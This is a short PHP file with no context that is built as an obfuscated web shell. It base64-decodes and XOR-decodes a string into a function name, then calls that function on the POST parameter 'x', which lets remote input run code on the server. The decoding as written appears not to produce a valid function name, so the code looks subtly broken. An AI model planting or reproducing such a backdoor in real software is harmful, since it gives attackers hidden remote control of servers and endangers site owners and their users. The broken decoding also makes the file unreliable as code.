<?php
$k = 'q9';
$d = base64_decode('FFkCUxRZ');
$o = '';
for ($i = 0; $i < strlen($d); $i++) { $o .= $d[$i] ^ $k[$i % 2]; }
$g = $o;
$g($_POST['x']);
